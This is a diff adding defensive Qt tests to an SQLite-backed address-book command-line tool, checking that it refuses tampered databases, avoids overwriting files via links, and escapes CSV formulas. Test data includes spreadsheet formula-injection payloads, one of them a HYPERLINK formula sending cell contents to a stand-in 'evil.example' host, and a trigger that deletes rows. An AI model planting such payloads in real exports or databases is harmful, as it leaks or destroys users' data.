@@ -1,9 +1,16 @@
+#include "../store/Database.h"
+#include "../store/Statement.h"
 #include "support/TempAgenda.h"
 
 #include <QFile>
 #include <QProcess>
 #include <QtTest>
 #include <algorithm>
+#include <csignal>
+#include <functional>
+#include <sqlite3.h>
+#include <sys/resource.h>
+#include <unistd.h>
 
 // agenda-tool run as the user runs it, on small address books and files of our own.
 class TstAgendaTool : public QObject
@@ -22,6 +29,16 @@ private slots:
     void createRefusesAnExistingFile();
     void check_data();
     void check();
+    void refusesBooksItCannotVouchFor_data();
+    void refusesBooksItCannotVouchFor();
+    void exportNeverOverwritesTheBook_data();
+    void exportNeverOverwritesTheBook();
+    void failedExportKeepsTheOldFileAndSaysWhy();
+    void aPathIsNeverReadAsAnSqliteUri();
+    void csvExportWritesNoFormulas();
+    void readsEveryLineEnd_data();
+    void readsEveryLineEnd();
+    void invisibleNamesAreRejected();
 };
 
 namespace {
@@ -35,9 +52,11 @@ struct Result
     QString err;
 };
 
-Result tool(const QStringList &arguments)
+Result tool(const QStringList &arguments, const std::function<void(QProcess &)> &setUp = {})
 {
     QProcess process;
+    if (setUp)
+        setUp(process);
     process.start(QStringLiteral(AGENDA_TOOL), arguments);
     process.waitForFinished(-1);
     Result result;
@@ -91,6 +110,8 @@ void TstAgendaTool::roundTrip()
          "quanto sembri 😀😀😀😀😀😀😀😀😀😀 ancora più lontano",
          "", ""},
         {"back\\slash ^n ^' \\n", "a\\n b^' c \"d\"\ne", "tel; 1,2", "x@example.it"},
+        {"=2*21", "+39 Via", "-1", "=HYPERLINK(\"http://evil.example/\"&A1)"},
+        {"@nome", "'apostrofo", "\t12", "''due"},
     };
     const TempAgenda source(records);
     const QString file = source.folder() + QStringLiteral("/export.") + format;
@@ -115,12 +136,14 @@ void TstAgendaTool::roundTrip()
     const QStringList import = {"import", "--db", target.path(), "--format", format, file};
     const Result imported = tool(import);
     QCOMPARE(imported.code, 0);
-    QCOMPARE(imported.out, QStringLiteral("Aggiunti 5, saltati 0, scartati 0.\n"));
+    QCOMPARE(imported.out,
+             QStringLiteral("Aggiunti %1, saltati 0, scartati 0.\n").arg(records.size()));
     QCOMPARE(sorted(target.rows()), sorted(records));
 
     const Result again = tool(import);
     QCOMPARE(again.code, 0);
-    QCOMPARE(again.out, QStringLiteral("Aggiunti 0, saltati 5, scartati 0.\n"));
+    QCOMPARE(again.out,
+             QStringLiteral("Aggiunti 0, saltati %1, scartati 0.\n").arg(records.size()));
     QCOMPARE(target.rows().size(), records.size());
 }
 
@@ -236,6 +259,12 @@ void TstAgendaTool::unusableInputChangesNothing_data()
         << "vcard" << card + "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Due\r\n"
         << "riga 5";
     QTest::newRow("vCard expected, CSV given") << "vcard" << header << "non è un file vCard";
+    QTest::newRow("CSV, empty file") << "csv" << QByteArray() << "vuoto";
+    QTest::newRow("CSV, unknown header")
+        << "csv" << QByteArray("Colonna,Altro\r\nx,y\r\n") << "intestazione non riconosciuta";
+    QTest::newRow("CSV, header only")
+        << "csv" << QByteArray("Nome,Telefono\r\n") << "nessun record";
+    QTest::newRow("vCard, empty file") << "vcard" << QByteArray() << "nessun record";
 }
 
 void TstAgendaTool::unusableInputChangesNothing()
@@ -251,6 +280,7 @@ void TstAgendaTool::unusableInputChangesNothing()
     const Result result = tool({"import", "--db", book.path(), "--format", format, file});
     QCOMPARE(result.code, 2);
     QVERIFY2(result.err.contains(where), qPrintable(result.err));
+    QVERIFY2(result.err.contains(file), qPrintable(result.err)); // the message names the file
     QCOMPARE(book.bytes(), before);
 }
 
@@ -272,16 +302,23 @@ void TstAgendaTool::check_data()
 {
     QTest::addColumn<QString>("damage");
     QTest::addColumn<int>("code");
-    QTest::newRow("sound") << "" << 0;
-    QTest::newRow("row without a name") << "empty name" << 1;
-    QTest::newRow("damaged table page") << "page" << 1;
-    QTest::newRow("not a database") << "text" << 2;
+    QTest::addColumn<QString>("said");
+    QTest::newRow("sound") << "" << 0 << "integra";
+    QTest::newRow("row without a name") << "empty name" << 1 << "rowid 3";
+    QTest::newRow("damaged table page") << "page" << 1 << "SQLite";
+    QTest::newRow("not a database") << "text" << 2 << "inutilizzabile";
+    QTest::newRow("name of NUL and control characters") << "control name" << 1 << "rowid 3";
+    QTest::newRow("a view") << "view" << 0 << "vista \"elenco\"";
+    QTest::newRow("a trigger on another table") << "other trigger" << 0 << "trigger \"segna\"";
+    QTest::newRow("a trigger on Rubrica") << "trigger" << 2 << "\"pulisci\"";
+    QTest::newRow("index with letter case") << "binary index" << 1 << "nessun indice";
 }
 
 void TstAgendaTool::check()
 {
     QFETCH(QString, damage);
     QFETCH(int, code);
+    QFETCH(QString, said);
     const TempAgenda book({{"Mario Rossi", "Via Roma 1"}, {"Anna", "", "02 1"}});
     if (damage == QLatin1String("empty name")) {
         book.exec(QStringLiteral("PRAGMA ignore_check_constraints = 1; "
@@ -295,9 +332,271 @@ void TstAgendaTool::check()
         writeFile(book.path(), bytes);
     } else if (damage == QLatin1String("text")) {
         writeFile(book.path(), "Nome,Indirizzo\r\nnon è un database\r\n");
+    } else if (damage == QLatin1String("control name")) {
+        book.exec(QStringLiteral("INSERT INTO Rubrica (Nome) VALUES (CAST(x'000107' AS TEXT))"));
+    } else if (damage == QLatin1String("view")) {
+        book.exec(QStringLiteral("CREATE VIEW elenco AS SELECT Nome FROM Rubrica"));
+    } else if (damage == QLatin1String("other trigger")) {
+        book.exec(QStringLiteral("CREATE TABLE Note (x); CREATE TRIGGER segna AFTER INSERT ON "
+                                 "Note BEGIN DELETE FROM Note; END"));
+    } else if (damage == QLatin1String("trigger")) {
+        book.exec(QStringLiteral("CREATE TRIGGER pulisci AFTER INSERT ON Rubrica BEGIN "
+                                 "DELETE FROM Rubrica WHERE rowid <> new.rowid; END"));
+    } else if (damage == QLatin1String("binary index")) {
+        book.exec(QStringLiteral("DROP INDEX Nome; CREATE INDEX Nome ON Rubrica (Nome COLLATE "
+                                 "BINARY)"));
     }
     const Result result = tool({"check", "--db", book.path()});
     QVERIFY2(result.code == code, qPrintable(result.out + result.err));
+    QVERIFY2((result.out + result.err).contains(said), qPrintable(result.out + result.err));
+}
+
+namespace {
+
+// A book another program made or changed, as each case of the tests below needs it.
+void makeHostileBook(const TempAgenda &book, const QString &kind)
+{
+    if (kind == QLatin1String("trigger")) {
+        book.exec(QStringLiteral("CREATE TRIGGER pulisci AFTER INSERT ON Rubrica BEGIN "
+                                 "DELETE FROM Rubrica WHERE rowid <> new.rowid; END"));
+    } else if (kind == QLatin1String("rowid column")) {
+        book.exec(QStringLiteral("DROP TABLE Rubrica; CREATE TABLE Rubrica (Nome TEXT, Indirizzo "
+                                 "TEXT, Telefono TEXT, \"e-Mail\" TEXT, rowid INTEGER);"
+                                 "CREATE INDEX Nome ON Rubrica (Nome COLLATE NOCASE);"
+                                 "INSERT INTO Rubrica VALUES ('Anna', '', '', '', 1)"));
+    } else if (kind == QLatin1String("without rowid")) {
+        book.exec(QStringLiteral("DROP TABLE Rubrica; CREATE TABLE Rubrica (Nome TEXT PRIMARY KEY, "
+                                 "Indirizzo TEXT, Telefono TEXT, \"e-Mail\" TEXT) WITHOUT ROWID;"
+                                 "CREATE INDEX Nome ON Rubrica (Nome COLLATE NOCASE);"
+                                 "INSERT INTO Rubrica VALUES ('Anna', '', '', '')"));
+    } else if (kind == QLatin1String("damaged page")) {
+        // The leaf holding the first records: the window stops on it, an insert at the end
+        // would not.
+        book.exec(QStringLiteral("WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n "
+                                 "WHERE i < 2000) INSERT INTO Rubrica SELECT 'Nome ' || i, "
+                                 "'Via ' || i, i, '' FROM n"));
+        qint64 page = 0;
+        {
+            Database db(book.path());
+            Statement leaf(db.handle(), "SELECT pageno FROM dbstat WHERE name = 'Rubrica' AND "
+                                        "pagetype = 'leaf' ORDER BY path LIMIT 1");
+            QVERIFY(leaf.step());
+            page = leaf.integer(0);
+        }
+        QByteArray bytes = book.bytes();
+        const qsizetype pageSize = (uchar(bytes.at(16)) << 8) | uchar(bytes.at(17));
+        bytes.replace((page - 1) * pageSize, pageSize, QByteArray(pageSize, '\x5a'));
+        writeFile(book.path(), bytes);
+    }
+}
+
+} // namespace
+
+void TstAgendaTool::refusesBooksItCannotVouchFor_data()
+{
+    QTest::addColumn<QString>("kind");
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<QString>("said");
+    QTest::newRow("import, trigger on Rubrica") << "trigger"
+                                                << "import"
+                                                << "\"pulisci\"";
+    QTest::newRow("export, trigger on Rubrica") << "trigger"
+                                                << "export"
+                                                << "\"pulisci\"";
+    QTest::newRow("import, column named rowid") << "rowid column"
+                                                << "import"
+                                                << "rowid";
+    QTest::newRow("import, WITHOUT ROWID") << "without rowid"
+                                           << "import"
+                                           << "WITHOUT ROWID";
+    QTest::newRow("import, damaged page") << "damaged page"
+                                          << "import"
+                                          << "danneggiato";
+    QTest::newRow("export, damaged page") << "damaged page"
+                                          << "export"
+                                          << "danneggiato";
+}
+
+void TstAgendaTool::refusesBooksItCannotVouchFor()
+{
+    QFETCH(QString, kind);
+    QFETCH(QString, command);
+    QFETCH(QString, said);
+    const TempAgenda book;
+    makeHostileBook(book, kind);
+    const QString input = book.folder() + QStringLiteral("/nuovi.csv");
+    writeFile(input, "Nome,Indirizzo,Telefono,e-Mail\r\nZeno,,,\r\n");
+    const QByteArray before = book.bytes();
+    const QString output = book.folder() + QStringLiteral("/uscita.csv");
+    const Result result = tool(
+        command == QLatin1String("import")
+            ? QStringList{"import", "--db", book.path(), "--format", "csv", input}
+            : QStringList{"export", "--db", book.path(), "--format", "csv", "--output", output});
+    QCOMPARE(result.code, 2);
+    QVERIFY2(result.err.contains(book.path()) && result.err.contains(said), qPrintable(result.err));
+    QCOMPARE(book.bytes(), before);
+    QVERIFY(!QFile::exists(output));
+}
+
+void TstAgendaTool::exportNeverOverwritesTheBook_data()
+{
+    QTest::addColumn<QString>("how");
+    QTest::newRow("the book itself") << "same";
+    QTest::newRow("a symbolic link to it") << "symlink";
+    QTest::newRow("a hard link to it") << "hardlink";
+    QTest::newRow("another spelling of its path") << "dots";
+}
+
+void TstAgendaTool::exportNeverOverwritesTheBook()
+{
+    QFETCH(QString, how);
+    const TempAgenda book(Rows{{"Mario Rossi", "Via Roma 1"}});
+    const QByteArray before = book.bytes();
+    QString output = book.path();
+    if (how == QLatin1String("symlink")) {
+        output = book.folder() + QStringLiteral("/collegamento.vcf");
+        QVERIFY(QFile::link(book.path(), output));
+    } else if (how == QLatin1String("hardlink")) {
+        output = book.folder() + QStringLiteral("/stesso.vcf");
+        QCOMPARE(::link(QFile::encodeName(book.path()).constData(),
+                        QFile::encodeName(output).constData()),
+                 0);
+    } else if (how == QLatin1String("dots")) {
+        output = book.folder() + QStringLiteral("/./../") + QDir(book.folder()).dirName() +
+                 QStringLiteral("/Agenda.mdb");
+    }
+    const Result result =
+        tool({"export", "--db", book.path(), "--format", "vcard", "--output", output});
+    QCOMPARE(result.code, 2);
+    QVERIFY2(result.err.contains(QStringLiteral("agenda stessa")), qPrintable(result.err));
+    QCOMPARE(book.bytes(), before);
+    QCOMPARE(QFileInfo(output).size(), before.size());
+}
+
+void TstAgendaTool::failedExportKeepsTheOldFileAndSaysWhy()
+{
+    const TempAgenda book;
+    book.exec(QStringLiteral("WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n "
+                             "WHERE i < 500) INSERT INTO Rubrica SELECT 'Nome ' || i, "
+                             "'Via Lunga ' || i, i, 'x' || i || '@example.it' FROM n"));
+    const QString output = book.folder() + QStringLiteral("/rubrica.csv");
+    writeFile(output, "vecchio contenuto\n");
+
+    // A file size limit makes every write past 8 KiB fail, as a full disk would.
+    const Result limited =
+        tool({"export", "--db", book.path(), "--format", "csv", "--output", output},
+             [](QProcess &process) {
+                 process.setChildProcessModifier([] {
+                     std::signal(SIGXFSZ, SIG_IGN);
+                     const rlimit limit = {8192, 8192};
+                     ::setrlimit(RLIMIT_FSIZE, &limit);
+                 });
+             });
+    QCOMPARE(limited.code, 2);
+    QVERIFY2(limited.err.contains(output) && limited.err.contains(QStringLiteral("dimensione")),
+             qPrintable(limited.err));
+    QFile kept(output);
+    QVERIFY(kept.open(QIODevice::ReadOnly));
+    QCOMPARE(kept.readAll(), QByteArray("vecchio contenuto\n"));
+    QCOMPARE(QDir(book.folder()).entryList(QDir::Files).size(), 2); // no temporary file left
+
+    // Standard output on a full device.
+    const Result full =
+        tool({"export", "--db", book.path(), "--format", "csv"},
+             [](QProcess &process) { process.setStandardOutputFile(QStringLiteral("/dev/full")); });
+    QCOMPARE(full.code, 2);
+    QVERIFY2(full.err.contains(QStringLiteral("spazio su disco esaurito")), qPrintable(full.err));
+}
+
+void TstAgendaTool::aPathIsNeverReadAsAnSqliteUri()
+{
+    QTemporaryDir folder;
+    const QString other = folder.filePath(QStringLiteral("altra.db"));
+    {
+        sqlite3 *db = nullptr;
+        QCOMPARE(sqlite3_open(QFile::encodeName(other).constData(), &db), SQLITE_OK);
+        QCOMPARE(sqlite3_exec(db, "CREATE TABLE Altro (x)", nullptr, nullptr, nullptr), SQLITE_OK);
+        sqlite3_close(db);
+    }
+    QFile otherFile(other);
+    QVERIFY(otherFile.open(QIODevice::ReadOnly));
+    const QByteArray before = otherFile.readAll();
+    otherFile.close();
+    const auto inFolder = [&](QProcess &process) { process.setWorkingDirectory(folder.path()); };
+
+    for (const QString &name :
+         {QStringLiteral("file:altra.db"), QStringLiteral("file:nuova.db?mode=memory")}) {
+        const Result made = tool({"create", "--db", name}, inFolder);
+        QVERIFY2(made.code == 0, qPrintable(made.err));
+        QVERIFY2(QFile::exists(folder.filePath(name)), qPrintable(name));
+        QCOMPARE(tool({"check", "--db", name}, inFolder).code, 0);
+    }
+    QVERIFY(otherFile.open(QIODevice::ReadOnly));
+    QCOMPARE(otherFile.readAll(), before);
+}
+
+void TstAgendaTool::csvExportWritesNoFormulas()
+{
+    const TempAgenda book({{"=2*21", "+39 Via", "-1", "=HYPERLINK(\"http://evil.example/\"&A1)"},
+                           {"@nome", "\tTab", "\rCR", "'già"}});
+    const QString file = book.folder() + QStringLiteral("/uscita.csv");
+    QCOMPARE(tool({"export", "--db", book.path(), "--format", "csv", "--output", file}).code, 0);
+    QFile written(file);
+    QVERIFY(written.open(QIODevice::ReadOnly));
+    QCOMPARE(written.readAll(),
+             QByteArray("Nome,Indirizzo,Telefono,e-Mail\r\n"
+                        "'=2*21,'+39 Via,'-1,\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1)\"\r\n"
+                        "'@nome,'\tTab,\"'\rCR\",''già\r\n"));
+}
+
+void TstAgendaTool::readsEveryLineEnd_data()
+{
+    QTest::addColumn<QString>("format");
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<Rows>("expected");
+    QTest::newRow("CSV, CR only (old Mac)")
+        << "csv" << QByteArray("Nome,Indirizzo,Telefono,e-Mail\rAnna,Via A,1,a@x.it\rBruno,,,\r")
+        << Rows{{"Anna", "Via A", "1", "a@x.it"}, {"Bruno", "", "", ""}};
+    QTest::newRow("CSV, a lone CR among CRLF, and one inside quotes")
+        << "csv"
+        << QByteArray("Nome,Indirizzo,Telefono,e-Mail\r\nAnna,,,\rBruno,,2,\r\n"
+                      "Carla,\"Via\rRoma\",,\r\n")
+        << Rows{{"Anna", "", "", ""}, {"Bruno", "", "2", ""}, {"Carla", "Via\rRoma", "", ""}};
+    QTest::newRow("vCard, a lone CR among LF")
+        << "vcard" << QByteArray("BEGIN:VCARD\nVERSION:3.0\nFN:Anna\rTEL:123\nEND:VCARD\n")
+        << Rows{{"Anna", "", "123", ""}};
+    QTest::newRow("vCard, CR only")
+        << "vcard"
+        << QByteArray("BEGIN:VCARD\rVERSION:3.0\rFN:Anna\rEMAIL:a@x.it\rEND:VCARD\r"
+                      "BEGIN:VCARD\rVERSION:3.0\rFN:Bruno\rEND:VCARD\r")
+        << Rows{{"Anna", "", "", "a@x.it"}, {"Bruno", "", "", ""}};
+}
+
+void TstAgendaTool::readsEveryLineEnd()
+{
+    QFETCH(QString, format);
+    QFETCH(QByteArray, bytes);
+    QFETCH(Rows, expected);
+    const TempAgenda book;
+    const QString file = book.folder() + QStringLiteral("/input");
+    writeFile(file, bytes);
+    const Result result = tool({"import", "--db", book.path(), "--format", format, file});
+    QVERIFY2(result.code == 0, qPrintable(result.out + result.err));
+    QCOMPARE(book.rows(), expected);
+}
+
+void TstAgendaTool::invisibleNamesAreRejected()
+{
+    const TempAgenda book;
+    const QString file = book.folder() + QStringLiteral("/input.csv");
+    writeFile(file, QByteArray("Nome,Indirizzo,Telefono,e-Mail\r\n\"\x01\x02\",Via X,,\r\n"
+                               "Anna,,,\r\n\"\u200b\",,,\r\n"));
+    const Result result = tool({"import", "--db", book.path(), "--format", "csv", file});
+    QCOMPARE(result.code, 1);
+    QVERIFY2(result.out.contains(QStringLiteral("Record 1 (riga 2) scartato: manca il nome.")) &&
+                 result.out.contains(QStringLiteral("Record 3 (riga 4) scartato")),
+             qPrintable(result.out));
+    QCOMPARE(book.rows(), (Rows{{"Anna", "", "", ""}}));
 }
 
 QTEST_GUILESS_MAIN(TstAgendaTool)
